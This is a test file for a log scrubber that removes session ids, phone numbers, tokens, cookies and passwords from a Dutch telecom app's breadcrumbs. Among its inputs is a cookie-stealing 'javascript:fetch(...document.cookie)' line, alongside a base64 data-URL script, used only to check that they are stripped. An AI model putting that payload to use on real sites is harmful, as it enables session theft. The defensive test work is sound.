import { scrubAddress, scrubText } from './scrub';

describe('scrubAddress', () => {
  it.each([
    [
      'a self-care page with its subscription and a fragment',
      'https://mijn.veltra.nl/mijn/?sid=S1#x',
      'https://mijn.veltra.nl/mijn/',
    ],
    [
      'a search suggestion',
      'https://zoek.veltra.nl/suggest?q=sim',
      'https://zoek.veltra.nl/suggest',
    ],
    [
      'the search page, whose query is its fragment',
      "https://www.veltra.nl/zoeken#(q:'sim')",
      'https://www.veltra.nl/zoeken',
    ],
    [
      'a fragment before the query',
      'https://mijn.veltra.nl/mijn/facturen#top&sid=S1',
      'https://mijn.veltra.nl/mijn/facturen',
    ],
    [
      'a user and password before the host',
      'https://jan:geheim@mijn.veltra.nl/mijn',
      'https://mijn.veltra.nl/mijn',
    ],
    [
      'an @ in the user part',
      'https://a@b:c@mijn.veltra.nl:8443/x',
      'https://mijn.veltra.nl:8443/x',
    ],
    [
      'a link of the app',
      'mijnveltra://mijn/facturen?msisdn=0612345678',
      'mijnveltra://mijn/facturen',
    ],
    [
      'a phone number in the path',
      'https://mijn.veltra.nl/nummers/0612345678/verbruik',
      'https://mijn.veltra.nl/nummers/[number]/verbruik',
    ],
    [
      'a token in the path',
      'https://mijn.veltra.nl/reset/3f9a0c1d2e3b4a5f6a7b8c9d0e1f2a3b',
      'https://mijn.veltra.nl/reset/[token]',
    ],
    [
      'an escaped phone number in the path',
      'https://mijn.veltra.nl/nummers/%2B31612345678',
      'https://mijn.veltra.nl/nummers/[number]',
    ],
    ['an escaped query mark', 'https://x.example/a%3Fsid%3DS1', 'https://x.example/a'],
    ['an escape that is no UTF-8', 'https://x.example/%E0%A4?x', 'https://x.example/%E0%A4'],
    ['a relative address', 'suggest?q=sim', 'suggest'],
    ['an address without scheme', '//evil.example/x?sid=S1', '//evil.example/x'],
    [
      'an Android intent',
      'intent://scan/#Intent;scheme=zxing;S.msisdn=0612345678;end',
      'intent://scan/',
    ],
    ['a phone link', 'tel:+31612345678', 'tel:'],
    ['an SMS link', 'sms:0612345678?body=hallo', 'sms:'],
    ['an e-mail link', 'mailto:jan@example.nl?subject=hoi', 'mailto:'],
    ['a script', 'javascript:fetch("//x/?c="+document.cookie)', 'javascript:'],
    ['a document', 'data:text/html;base64,PHNjcmlwdD4=', 'data:'],
    [
      'capitals in the scheme',
      'HTTPS://Mijn.Veltra.NL/Mijn/?SID=S1',
      'HTTPS://Mijn.Veltra.NL/Mijn/',
    ],
    ['nothing to remove', 'https://www.veltra.nl/sim-only', 'https://www.veltra.nl/sim-only'],
    ['an empty text', '', ''],
  ])('%s', (_name, address, scrubbed) => {
    expect(scrubAddress(address)).toBe(scrubbed);
  });
});

describe('scrubText', () => {
  it.each([
    // The app's own breadcrumbs keep their words, followed by the scrubbed address.
    [
      'the web view',
      'Navigating webview: https://mijn.veltra.nl/mijn/?sid=S1#x',
      'Navigating webview: https://mijn.veltra.nl/mijn/',
    ],
    [
      'a deep link',
      'Handling deeplink mijnveltra://mijn/?sid=S1&q=sim#x',
      'Handling deeplink mijnveltra://mijn/',
    ],
    ['an address opened outside', 'Opening url tel:0612345678', 'Opening url tel:'],
    [
      'two addresses',
      'Cannot open https://a.example/?t=1 from https://b.example/p#f',
      'Cannot open https://a.example/ from https://b.example/p',
    ],
    [
      'the search page in a breadcrumb',
      "Navigating webview: https://www.veltra.nl/zoeken#(q:'it's%20sim')",
      'Navigating webview: https://www.veltra.nl/zoeken',
    ],
    [
      'an address in quotes',
      'Failed "https://mijn.veltra.nl/x?sid=S1" (404)',
      'Failed "https://mijn.veltra.nl/x" (404)',
    ],
    // Dutch mobile numbers, however they are written.
    ['06', 'Registering 0612345678', 'Registering [number]'],
    ['06 with a dash', 'nummer 06-12345678.', 'nummer [number].'],
    ['06 in pairs', 'nummer 06 12 34 56 78', 'nummer [number]'],
    ['+316', 'msisdn +31612345678', 'msisdn [number]'],
    ['+31 6 with blanks', 'bel +31 6 1234 5678', 'bel [number]'],
    ['+31 (0)6', 'bel +31 (0)6-12345678', 'bel [number]'],
    ['316', 'number 31612345678 unknown', 'number [number] unknown'],
    ['0031', 'number 0031612345678', 'number [number]'],
    ['a number in JSON', '{"phoneNumber":"0612345678"}', '{"phoneNumber":"[filtered]"}'],
    // Named secrets, in the forms a message, a header or a body gives them.
    [
      'a query in free text',
      'loaded /mijn/?sid=S1&q=sim',
      'loaded /mijn/?sid=[filtered]&q=[filtered]',
    ],
    ['an escaped query in free text', 'next=%2Fmijn%2F%3Fsid%3DS1', 'next=/mijn/?sid=[filtered]'],
    [
      'an escaped address in free text',
      'next=https%3A%2F%2Fx.example%2F%3Fq%3Dsim',
      'next=https://x.example/',
    ],
    [
      'a cookie header',
      'Cookie: PHPSESSID=abc123; rememberToken=def456',
      'Cookie: [filtered]; rememberToken=[filtered]',
    ],
    ['a set-cookie header', 'set-cookie: PHPSESSID=abc; Path=/', 'set-cookie: [filtered]; Path=/'],
    [
      'a bearer token',
      'Authorization: Bearer eyJhbGciOiJIUzI1NiJ9.eyJzdWIiOiIxIn0.c2lnbmF0dXJl',
      'Authorization: [filtered] [token]',
    ],
    [
      'a signature header',
      'X-App-Signature: 5d41402abc4b2a76b9719d911017c592',
      'X-App-Signature: [filtered]',
    ],
    [
      'tokens in a body',
      '{"verification":{"token":"vt-1","expiryDate":"2030"},"refreshToken":"rt-1"}',
      '{"verification":{"token":"[filtered]","expiryDate":"2030"},"refreshToken":"[filtered]"}',
    ],
    [
      'a password in a body',
      "{ password: 'hunter2', username: 'jan' }",
      "{ password: '[filtered]', username: '[filtered]' }",
    ],
    // Shapes of tokens and personal data without a name before them.
    [
      'a JSON web token',
      'token eyJhbGciOiJIUzI1NiJ9.eyJzdWIiOiIxIn0.c2ln expired',
      'token [token] expired',
    ],
    [
      'a hexadecimal signature',
      'mismatch 2cf24dba5fb0a30e26e83b2ac5b9e29e1b161e5c1fa7425e73043362938b9824',
      'mismatch [token]',
    ],
    ['a random token', 'pair Zk3xQ9vT2mLw8RbN4cYp7HsJ left', 'pair [token] left'],
    ['a device identifier', 'device 6F9619FF-8B86-D011-B42D-00C04FC964FF', 'device [token]'],
    ['an e-mail address', 'sent to jan.jansen+mijn@example.co.uk', 'sent to [email]'],
  ])('%s', (_name, text, scrubbed) => {
    expect(scrubText(text)).toBe(scrubbed);
  });

  it.each([
    ['a breadcrumb of the app', 'Executing request to refresh tokenpair'],
    ['a navigation', 'Navigation "HOME > LOGIN"'],
    [
      'a reason code',
      'Request exception {"errorCode":"generic","statusCode":400,"reasonCode":"deviceNotFound"}',
    ],
    ['a subscription number', 'Selected S2000002'],
    ['a date and a time', 'at 2026-12-26T10:00:00.000Z'],
    ['a stack line', 'at f (app:///index.android.bundle:1:234567)'],
    ['a lower-case path', 'https://mijn.veltra.nl/mijn/facturen/overzicht-per-maand-en-per-jaar'],
  ])('leaves %s as it is', (_name, text) => {
    expect(scrubText(text)).toBe(text);
  });

  it('never gives back the text of a hostile placeholder', () => {
    expect(scrubText('\u00005\u0000 https://x.example/?a=1')).toBe('[filtered] https://x.example/');
  });
});
